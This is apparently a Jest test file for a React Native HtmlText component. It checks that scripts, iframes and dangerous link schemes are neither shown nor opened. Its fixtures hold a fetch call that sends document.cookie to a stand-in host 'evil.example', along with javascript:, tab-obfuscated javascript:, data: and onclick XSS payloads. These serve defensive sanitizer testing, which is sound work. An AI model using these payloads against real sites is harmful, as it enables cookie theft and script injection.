/*
 * Renders HTML fragments and checks what a reader sees and what a tap on a link opens. Each test
 * goes through the real renderer together with the policy, while the fake platform's launcher
 * records the addresses handed to it. A spy on React Native's own opener is shared by the tests
 * and checked after each of them.
 */
import { render, screen, userEvent } from '@testing-library/react-native';
import { Linking } from 'react-native';
import { PaperProvider } from 'react-native-paper';

import { lightTheme } from '../../../../constant/styles';
import { platform } from '../../../../platform';
import type { FakePlatform } from '../../../../platform/fakes';
import { HtmlText } from '../html_text';

/**
 * Looks the launcher up at each call, so the list is read as it stands after the tap.
 */
const opened = () => (platform() as FakePlatform).launcher.opened;

// Links leave the app only through the launcher, never through the renderer's own opener.
let linkingOpen: jest.SpyInstance;
beforeEach(() => {
  linkingOpen = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});
// The expectation has to come before the restore, which removes the spy it looks at.
afterEach(() => {
  expect(linkingOpen).not.toHaveBeenCalled();
  jest.restoreAllMocks();
});

async function show(html: string) {
  await render(
    <PaperProvider theme={lightTheme()}>
      <HtmlText html={html} width={320} />
    </PaperProvider>,
  );
}

describe('HtmlText', () => {
  it('shows the text but never the content of scripts, styles or embedded pages', async () => {
    await show(
      '<p>Dear <b>team</b>,</p><script>fetch("https://evil.example/?k="+document.cookie)</script>' +
        '<style>p { display: none }</style><noscript>Enable scripts</noscript>' +
        '<iframe src="https://evil.example">frame text</iframe><form><button>Send</button></form>',
    );
    // The visible word is checked first, so the absences below cannot pass merely because nothing
    // was drawn.
    expect(screen.getByText('team')).toBeOnTheScreen();
    for (const hidden of [/fetch/, /display/, /Enable scripts/, /frame text/, /Send/]) {
      expect(screen.queryByText(hidden)).toBeNull();
    }
  });

  // The entity &#9; becomes a tab when the HTML is parsed, so the policy meets a real tab inside
  // the scheme.
  it.each([
    ['a script address', '<a href="javascript:alert(1)">Read</a>'],
    ['a script address hidden by a tab', '<a href="java&#9;script:alert(1)">Read</a>'],
    ['an inline page', '<a href="data:text/html,<b>x</b>">Read</a>'],
    ['a file on the phone', '<a href="file:///data/data/com.zelmo.app/x">Read</a>'],
    ['an event handler only', '<a onclick="alert(1)">Read</a>'],
  ])('a link to %s does nothing when tapped', async (_case, html) => {
    await show(html);
    await userEvent.setup().press(screen.getByText('Read'));
    expect(opened()).toEqual([]);
  });

  it.each([
    ['https://zelmo.example/handbook', 'https://zelmo.example/handbook'],
    ['tel:+62812345', 'tel:+62812345'],
    ['mailto:hr@zelmo.example', 'mailto:hr@zelmo.example'],
  ])('a link to %s opens it outside the app', async (href, link) => {
    // The onclick is there to show that removing a handler leaves the link beside it working.
    await show(`<p>See <a href="${href}" onclick="alert(1)">Read</a></p>`);
    await userEvent.setup().press(screen.getByText('Read'));
    expect(opened()).toEqual([link]);
  });

  it('a link that no app can open is ignored', async () => {
    (platform() as FakePlatform).launcher.failing = true;
    await show('<a href="https://zelmo.example/news">Read</a>');
    await userEvent.setup().press(screen.getByText('Read'));
    // The address is recorded although opening it failed, which shows that the tap reached the
    // launcher and that the failure was then swallowed.
    expect(opened()).toEqual(['https://zelmo.example/news']);
  });
});
